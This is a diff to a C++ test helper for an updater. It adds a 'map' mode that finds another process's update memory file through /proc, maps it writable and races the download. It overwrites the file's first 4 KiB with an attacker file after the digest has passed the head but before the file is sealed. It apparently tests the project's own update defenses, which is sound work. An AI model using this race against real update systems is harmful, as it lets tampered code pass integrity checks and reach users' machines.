@@ -12,14 +12,26 @@
 //     descriptor of the user's processes that reaches a memory file or a
 //     file named package.* is opened through /proc, written and truncated. Each pass ends by raising the
 //     count in WORK_DIR/rounds; each attempt is logged in WORK_DIR/attempts. Ends when WORK_DIR/stop appears.
+//   swap_helper map EVIL_FILE SIZE WORK_DIR
+//     another process of the same user, racing the download: maps the
+//     agent's update memory file writable through /proc/<agent>/fd/N the
+//     moment it appears (before any seal), waits until nine tenths of the
+//     SIZE bytes are in (a digest taken as they arrive has passed the head
+//     by then), writes EVIL_FILE's first 4 KiB over the head through that
+//     mapping and lets go of it, so that a seal refused to a mapped file
+//     is granted. Logs "mapped", "changed" (or why not) in WORK_DIR/attempts,
+//     then raises WORK_DIR/rounds until WORK_DIR/stop appears.
 #include "update/install.h"
 #include "update/updater.h"
 
 #include "run_sync.h"
 
 #include <fcntl.h>
+#include <sys/mman.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <cerrno>
 #include <cstring>
 #include <filesystem>
@@ -112,13 +124,79 @@ int attack(const fs::path& evil_file, const fs::path& scratch, const fs::path& w
   return 0;
 }
 
+// The first memory file of the update found among the user's processes,
+// opened for writing through /proc; -1 when none is open now.
+int open_update_memory_file(std::string& where) {
+  std::error_code ec;
+  for (const auto& process : fs::directory_iterator("/proc", ec)) {
+    std::error_code fd_ec;
+    for (const auto& fd : fs::directory_iterator(process.path() / "fd", fd_ec)) {
+      std::error_code link_ec;
+      const std::string link = fs::read_symlink(fd.path(), link_ec).string();
+      if (link_ec || !link.starts_with("/memfd:pelmor-update")) continue;
+      const int handle = ::open(fd.path().c_str(), O_RDWR | O_CLOEXEC);
+      if (handle >= 0) {
+        where = fd.path().string();
+        return handle;
+      }
+    }
+  }
+  return -1;
+}
+
+int map_attack(const fs::path& evil_file, std::size_t size, const fs::path& work) {
+  const std::string evil = slurp(evil_file).substr(0, size);
+  std::ofstream attempts(work / "attempts", std::ios::app);
+  std::string where;
+  int handle = -1;
+  while (handle < 0 && !fs::exists(work / "stop")) handle = open_update_memory_file(where);
+  if (handle >= 0) {
+    // The file is still empty: a mapping past its end is allowed, and
+    // becomes usable once the file is given its size.
+    void* map = ::mmap(nullptr, size, PROT_READ | PROT_WRITE, MAP_SHARED, handle, 0);
+    if (map == MAP_FAILED) {
+      attempts << "map " << where << ": " << std::strerror(errno) << "\n";
+    } else {
+      attempts << "mapped " << where << "\n";
+      attempts.flush();
+      auto* bytes = static_cast<char*>(map);
+      // Nine tenths in: the file has its size and the bytes there are written.
+      const std::size_t mark = size / 10 * 9;
+      const auto most_in = [&] {
+        struct stat info {};
+        if (::fstat(handle, &info) != 0 || static_cast<std::size_t>(info.st_size) < size) return false;
+        for (std::size_t i = mark; i < mark + 64; ++i) {
+          if (bytes[i] != 0) return true;
+        }
+        return false;
+      };
+      bool in = false;
+      while (!(in = most_in()) && !fs::exists(work / "stop")) std::this_thread::yield();
+      if (in) {
+        std::memcpy(bytes, evil.data(), std::min<std::size_t>(evil.size(), 4096));
+        attempts << "changed " << where << "\n";
+      }
+      ::munmap(map, size);
+    }
+    ::close(handle);
+  }
+  attempts.flush();
+  for (int round = 1; !fs::exists(work / "stop"); ++round) {
+    put(work / "rounds", std::to_string(round));
+    std::this_thread::sleep_for(std::chrono::milliseconds(20));
+  }
+  return 0;
+}
+
 }  // namespace
 
 int main(int argc, char** argv) {
   const std::string mode = argc > 1 ? argv[1] : "";
   if (mode == "install" && argc == 6) return install(argv[2], argv[3], argv[4], argv[5]);
   if (mode == "attack" && argc == 5) return attack(argv[2], argv[3], argv[4]);
+  if (mode == "map" && argc == 5) return map_attack(argv[2], std::stoul(argv[3]), argv[4]);
   std::cerr << "usage: swap_helper install PROGRAMS URL SIGNATURE_FILE KEY_FILE\n"
-               "       swap_helper attack EVIL_FILE SCRATCH_DIR WORK_DIR\n";
+               "       swap_helper attack EVIL_FILE SCRATCH_DIR WORK_DIR\n"
+               "       swap_helper map EVIL_FILE SIZE WORK_DIR\n";
   return 2;
 }
